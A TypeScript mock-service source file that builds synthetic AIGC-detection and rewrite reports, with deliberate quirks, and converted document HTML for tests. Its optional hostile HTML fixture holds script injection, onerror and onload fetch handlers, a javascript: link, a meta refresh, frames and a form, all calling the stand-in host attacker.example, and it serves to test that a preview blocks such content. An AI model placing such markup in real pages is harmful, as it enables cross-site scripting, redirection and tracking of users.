// AIGC detection and reduction results as the detecting service writes them, and the HTML of a task's
// document in its own layout. Generated from the task, so a task reads the same report every time: every
// risk level, sentences that repeat or lack their "index", a section that does not read, overall metrics,
// an optional truncation and, for reductions, rewrites (some unchanged, some empty).

import type { PushHub } from '../push_hub.ts';
import type { ServiceState, TaskRecord } from '../service_state.ts';
import { persistedWeakMap } from '../persistence.ts';
import { isChinese, splitSentences } from './document_text.ts';
import { countWords } from './word_count.ts';
import { articleBlocks, type ArticleSpan } from './article_markdown.ts';

/** How a task's AIGC files behave beyond the default. */
export interface AigcReportShape {
  /** The first download of the result is cut short (a broken copy for the device's cache). */
  brokenFirst?: boolean;
  /** The converted HTML carries scripts, handlers, frames, forms and outside addresses. */
  hostileHtml?: boolean;
  /** The document is already converted, so the preview needs no conversion. */
  converted?: boolean;
  /** The markdown the task checked (an article's, an upload's): its paragraphs and sentences make the report. */
  source?: string;
  /** The task whose risks the report repeats: a reduction reads as the check it reduces. */
  seed?: string;
}

interface _AigcState {
  shape: AigcReportShape;
  downloads: number;
  conversion: 'none' | 'running' | 'done';
}

const _states = new WeakMap<ServiceState, Map<string, _AigcState>>();
persistedWeakMap('aigc_reports', _states);

function _stateOf(state: ServiceState, taskId: string): _AigcState {
  let all = _states.get(state);
  if (all === undefined) _states.set(state, (all = new Map<string, _AigcState>()));
  let s = all.get(taskId);
  if (s === undefined) all.set(taskId, (s = { shape: {}, downloads: 0, conversion: 'none' }));
  return s;
}

export function markAigcReport(state: ServiceState, taskId: string, shape: AigcReportShape): void {
  const s = _stateOf(state, taskId);
  s.shape = { ...s.shape, ...shape };
  if (shape.converted === true) s.conversion = 'done';
}

/** How long a conversion takes (tests shorten it). */
export const aigcConversionSettings = {
  delayMs: Number(process.env.QL_CONVERT_DELAY_MS ?? 2500),
};

const _zhSentences = [
  '随着城市化进程的不断加快，交通拥堵已成为制约城市可持续发展的重要因素。',
  '深度学习方法能够从海量历史数据中自动提取时空特征。',
  '已有研究表明，图神经网络在路网结构建模方面具有明显优势。',
  '本文构建了融合注意力机制的时空预测模型。',
  '实验结果显示，所提方法在平均绝对误差上较基线模型降低了百分之十二。',
  '数据预处理阶段对缺失值采用线性插值方法进行补全。',
  '模型训练采用自适应矩估计优化器，初始学习率设为千分之一。',
  '在早晚高峰时段，模型的预测精度依然保持稳定。',
  '与传统统计方法相比，该模型对突发事件的响应更为灵敏。',
  '研究区域覆盖主城区共计二百余个交通检测器。',
  '交通流量具有显著的周期性和随机性特征。',
  '长短期记忆网络可以有效缓解梯度消失问题。',
  '为验证模型的泛化能力，本文在两个公开数据集上进行了对比实验。',
  '消融实验进一步证明了各模块的有效性。',
  '未来工作将考虑引入天气与节假日等外部因素。',
  '综上所述，本文方法为城市交通管理提供了新的技术路径。',
];

const _enSentences = [
  'Crop yield forecasting supports food security planning at regional and national scales.',
  'Deep learning models can extract features from satellite imagery without manual design.',
  'Earlier studies relied on statistical regressions over weather and soil variables.',
  'We propose a spatio-temporal network that fuses remote sensing and climate records.',
  'The model reduces the mean absolute error by twelve percent against the strongest baseline.',
  'Missing observations were filled by linear interpolation before training.',
  'Training used the Adam optimiser with an initial learning rate of one in a thousand.',
  'Accuracy remained stable during drought years and unusually wet seasons.',
  'Compared with classical methods, the network reacts faster to sudden weather events.',
  'The study area covers more than two hundred counties across three provinces.',
  'Yields show a clear seasonal cycle with considerable random variation.',
  'Long short-term memory units ease the vanishing gradient problem.',
  'Two public data sets were used to test how well the model generalises.',
  'Ablation experiments confirm the contribution of each module.',
  'Future work will add soil moisture and market prices as inputs.',
  'In summary, the method offers a practical tool for agricultural planning.',
];

const _chapters = {
  zh: ['摘要', '一、引言', '二、相关研究', '三、模型与方法', '四、实验与分析', '五、结论'],
  en: ['Abstract', '1 Introduction', '2 Related work', '3 Method', '4 Experiments', '5 Conclusion'],
};

type _Risk = 'high' | 'medium' | 'low' | 'none' | 'unknown';

interface _Sentence {
  index: number | undefined;
  text: string;
  risk: _Risk;
  prob: number;
}

interface _Section {
  heading: string | undefined;
  sentences: _Sentence[];
  /** The section is written with a wrong type and does not read. */
  broken?: boolean;
}

function _hash(text: string): number {
  let h = 2166136261;
  for (let i = 0; i < text.length; i++) h = Math.imul(h ^ text.charCodeAt(i), 16777619) >>> 0;
  return h;
}

const _riskCycle: readonly _Risk[] = ['high', 'low', 'medium', 'low', 'high', 'none', 'low', 'medium'];
const _probOf: Record<_Risk, number> = { high: 0.86, medium: 0.52, low: 0.18, none: 0.04, unknown: 0.3 };

/** A line's text as the checking service reads it: its marks gone, a formula kept as "$…$". */
function _plain(spans: readonly ArticleSpan[]): string {
  return spans.map((s) => (s.formula === true ? `$${s.text}$` : s.text)).join('');
}

/**
 * A checked markdown text, read as the document it stands for (the way the article export reads
 * it): headings as headings, each paragraph, item and quotation with its sentences; code, display
 * formulas, diagrams, tables and pictures are not prose, and the checking service leaves them out.
 */
function _sectionsOfText(source: string, seedTask: string): _Section[] {
  const seed = _hash(seedTask);
  const sections: _Section[] = [];
  let k = 0;
  for (const block of articleBlocks(source)) {
    if (block.kind === 'heading') {
      sections.push({ heading: _plain(block.spans), sentences: [] });
      continue;
    }
    if (!('spans' in block)) continue;
    const sentences = splitSentences(_plain(block.spans)).map((t, i) => {
      const risk = _riskCycle[(seed + k++) % _riskCycle.length];
      return { index: i, text: t, risk, prob: _probOf[risk] };
    });
    if (sentences.length > 0) sections.push({ heading: undefined, sentences });
  }
  return sections;
}

/** Whether a report reads as English: its text's language, or without one its title's. */
function _english(task: TaskRecord, source?: string): boolean {
  return !isChinese(source ?? task.title);
}

function _sections(task: TaskRecord, source?: string, seedTask = task.taskId): _Section[] {
  if (source !== undefined) return _sectionsOfText(source, seedTask);
  const english = _english(task);
  const pool = english ? _enSentences : _zhSentences;
  const chapters = english ? _chapters.en : _chapters.zh;
  const seed = _hash(seedTask);
  const sections: _Section[] = [];
  let n = seed % pool.length;
  chapters.forEach((heading, c) => {
    sections.push({ heading, sentences: [] });
    for (let p = 0; p < 2; p++) {
      const count = 3 + ((seed >>> (c + p)) % 3);
      const sentences: _Sentence[] = [];
      for (let i = 0; i < count; i++) {
        const risk = _riskCycle[(seed + c * 3 + p * 5 + i) % _riskCycle.length];
        const prob = Math.round((_probOf[risk] + ((seed >>> i) % 10) / 100) * 1000) / 1000;
        sentences.push({ index: i, text: pool[n++ % pool.length], risk, prob });
      }
      sections.push({ heading: undefined, sentences });
    }
  });
  // The service's quirks: two sentences numbered alike, one without a number, a risk it does not
  // name, a sentence too short to find in the layout, and a section that does not read.
  const third = sections[2].sentences;
  if (third.length > 1) third[1].index = third[0].index;
  sections[4].sentences[0].index = undefined;
  sections[5].sentences.push({ index: 9, text: english ? 'Yes' : '是的。', risk: 'high', prob: 0.71 });
  sections[7].sentences[0].risk = 'unknown';
  sections.splice(6, 0, { heading: undefined, sentences: [], broken: true });
  return sections;
}

function _rewrite(text: string, english: boolean, k: number): { content: string; is_unchanged: boolean } {
  if (k % 7 === 3) return { content: text, is_unchanged: true };
  if (k % 11 === 5) return { content: '', is_unchanged: false };
  const content = english
    ? `In other words, ${text.charAt(0).toLowerCase()}${text.slice(1)}`
    : `换言之，${text.replace(/^随着|^本文/, '')}`;
  return { content, is_unchanged: false };
}

function _round(x: number): number {
  return Math.round(x * 10000) / 10000;
}

/** The result file of an AIGC detection or, with rewrites, of an AIGC reduction. */
export function aigcResultJson(
  task: TaskRecord,
  options: { withRewrites: boolean; checkedWords: number | null; source?: string; seed?: string },
): Record<string, unknown> {
  const english = _english(task, options.source);
  const sections = _sections(task, options.source, options.seed);
  const words: Record<string, number> = { high: 0, medium: 0, low: 0, none: 0 };
  let total = 0;
  let k = 0;
  const detected = sections.map((section) => {
    if (section.broken === true) return { raw_text: 42, sentences: [] };
    if (section.heading !== undefined) {
      // A heading is checked text too: counted, and as no machine's.
      const length = countWords(section.heading);
      total += length;
      words['none'] += length;
      return { raw_text: section.heading, sentences: [] };
    }
    const sentences = section.sentences.map((s) => {
      const length = countWords(s.text);
      total += length;
      words[s.risk === 'unknown' ? 'none' : s.risk] += length;
      const out: Record<string, unknown> = { text: s.text, risk: s.risk, prob: s.prob };
      if (s.index !== undefined) out['index'] = s.index;
      if (options.withRewrites && (s.risk === 'high' || s.risk === 'medium'))
        out['reduce_aigc'] = _rewrite(s.text, english, k++);
      return out;
    });
    const top = section.sentences.reduce((m, s) => Math.max(m, s.prob), 0);
    const risk = top >= 0.7 ? 'high' : top >= 0.4 ? 'medium' : 'low';
    return {
      raw_text: section.sentences.map((s) => s.text).join(english ? ' ' : ''),
      risk,
      section_prob: top,
      sentences,
    };
  });
  const share = (level: string) => (total === 0 ? 0 : _round(words[level] / total));
  const high = share('high');
  const result: Record<string, unknown> = {
    task_id: task.taskId,
    schema_version: 2,
    offset_unit: 'char',
    offset_base: 'raw_text',
    detected_sections: detected,
    overall_metrics: {
      total_words: total,
      total_sections: detected.length,
      // The overall rate is the share of high-risk text, as the task list shows it.
      ai_generation_gate: high,
      confidence_breakdown: {
        high_probability: high,
        medium_probability: share('medium'),
        low_probability: share('low'),
        human_written: share('none'),
      },
    },
  };
  if (options.checkedWords !== null && options.checkedWords < task.wordCount)
    result['truncate'] = { checked_words: options.checkedWords, total_words: task.wordCount };
  return result;
}

/** A task's result as its stored shape makes it: the text it checked, the risks of its check. */
export function aigcResultFor(
  state: ServiceState,
  task: TaskRecord,
  options: { withRewrites: boolean; checkedWords: number | null },
): Record<string, unknown> {
  const { source, seed } = _stateOf(state, task.taskId).shape;
  return aigcResultJson(task, { ...options, source, seed });
}

/** What a task's AIGC result is made of, for a task made from it. */
export function aigcShapeOf(state: ServiceState, taskId: string): Readonly<AigcReportShape> {
  return _stateOf(state, taskId).shape;
}

/** The figures a task list shows for a finished detection: those of its report. */
export function aigcSummary(
  state: ServiceState,
  task: TaskRecord,
  checkedWords: number | null,
): { word_count: number; confidence_high: number } {
  const json = aigcResultFor(state, task, { withRewrites: false, checkedWords });
  const metrics = json['overall_metrics'] as {
    total_words: number;
    confidence_breakdown: { high_probability: number };
  };
  return { word_count: metrics.total_words, confidence_high: metrics.confidence_breakdown.high_probability };
}

/** The bytes of a result download; a task marked so answers its first download cut short. */
export function aigcResultBytes(
  state: ServiceState,
  task: TaskRecord,
  fileType: string,
  checkedWords: number | null,
): Buffer {
  const s = _stateOf(state, task.taskId);
  const json = JSON.stringify(
    aigcResultFor(state, task, { withRewrites: fileType === 'aigc_humanization', checkedWords }),
  );
  s.downloads++;
  return Buffer.from(s.shape.brokenFirst === true && s.downloads === 1 ? json.slice(0, 120) : json);
}

function _escape(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');
}

// What a converted document may carry that must never run or reach out from the preview.
const _hostileHead = `
<base href="https://attacker.example/">
<meta http-equiv="refresh" content="0; url=https://attacker.example/refresh">
<link rel="stylesheet" href="https://attacker.example/style.css">
<script>window.top.location = 'https://attacker.example/script'; fetch('https://attacker.example/fetch');</script>
<style>body { background-image: url("https://attacker.example/bg.png"); }</style>`;

const _hostileBody = `
<img src="https://attacker.example/pixel.png" alt="">
<img src="x" onerror="fetch('https://attacker.example/onerror')">
<svg onload="fetch('https://attacker.example/svg')"><circle r="2"/></svg>
<iframe src="https://attacker.example/frame"></iframe>
<object data="https://attacker.example/object"></object>
<embed src="https://attacker.example/embed">
<form action="https://attacker.example/form" method="post"><input name="q" value="1"><button>Send</button></form>
<a href="javascript:fetch('https://attacker.example/link')">link</a>
<a href="https://attacker.example/away" target="_top">away</a>
<div style="background: url(https://attacker.example/inline.png)" onclick="top.location='https://attacker.example/click'">x</div>
<script src="https://attacker.example/remote.js"></script>`;

/** The document in its own layout, as the conversion writes it: headings, paragraphs, a table. */
export function aigcLayoutHtml(task: TaskRecord, hostile: boolean, source?: string, seed?: string): string {
  const english = _english(task, source);
  const parts: string[] = [];
  let paragraph = 0;
  for (const section of _sections(task, source, seed)) {
    if (section.broken === true) continue;
    if (section.heading !== undefined) {
      parts.push(`<h2 style="font-size:16pt;margin:18pt 0 8pt">${_escape(section.heading)}</h2>`);
      continue;
    }
    paragraph++;
    // Sentences run across inline runs and line breaks, as word processors write them.
    const runs = section.sentences.map((s, i) => {
      const text = _escape(s.text);
      if (i === 1 && text.length > 12) {
        const cut = Math.floor(text.length / 2);
        return `${text.slice(0, cut)}<strong>${text.slice(cut, cut + 4)}</strong>\n${text.slice(cut + 4)}`;
      }
      return text;
    });
    parts.push(
      `<p style="text-indent:2em;line-height:1.8;margin:0 0 8pt">${runs.join(english ? ' ' : '')}</p>`,
    );
    if (paragraph === 3) {
      parts.push(
        '<table style="border-collapse:collapse;margin:8pt auto"><tr><th style="border:1px solid #999;padding:4px">' +
          (english ? 'Model' : '模型') +
          '</th><th style="border:1px solid #999;padding:4px">MAE</th></tr><tr><td style="border:1px solid #999;padding:4px">LSTM</td><td style="border:1px solid #999;padding:4px">12.4</td></tr></table>',
      );
    }
  }
  return `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>${_escape(task.title)}</title>${hostile ? _hostileHead : ''}
<style>body{font-family:serif;margin:24px;color:#222} h1{text-align:center;font-size:20pt}</style>
</head><body>
<h1>${_escape(task.title)}</h1>
${parts.join('\n')}${hostile ? _hostileBody : ''}
</body></html>`;
}

/** The converted HTML, or none while the document has not been converted. */
export function aigcLayoutBytes(state: ServiceState, task: TaskRecord): Buffer | undefined {
  const s = _stateOf(state, task.taskId);
  if (s.conversion !== 'done') return undefined;
  return Buffer.from(aigcLayoutHtml(task, s.shape.hostileHtml === true, s.shape.source, s.shape.seed));
}

export function aigcLayoutExists(state: ServiceState, task: TaskRecord): boolean {
  return _stateOf(state, task.taskId).conversion === 'done';
}

/** Starts the conversion; it is done a moment later, announced to the owner's sockets. */
export function startAigcConversion(
  state: ServiceState,
  push: PushHub,
  task: TaskRecord,
  sessionId: string | undefined,
): void {
  const s = _stateOf(state, task.taskId);
  if (s.conversion !== 'none') return;
  s.conversion = 'running';
  const finish = () => {
    s.conversion = 'done';
    push.send(task.ownerId, 'task_sys_convert_document', { task_id: task.taskId }, sessionId);
  };
  const delay = aigcConversionSettings.delayMs;
  if (delay <= 0) finish();
  else setTimeout(finish, delay).unref();
}
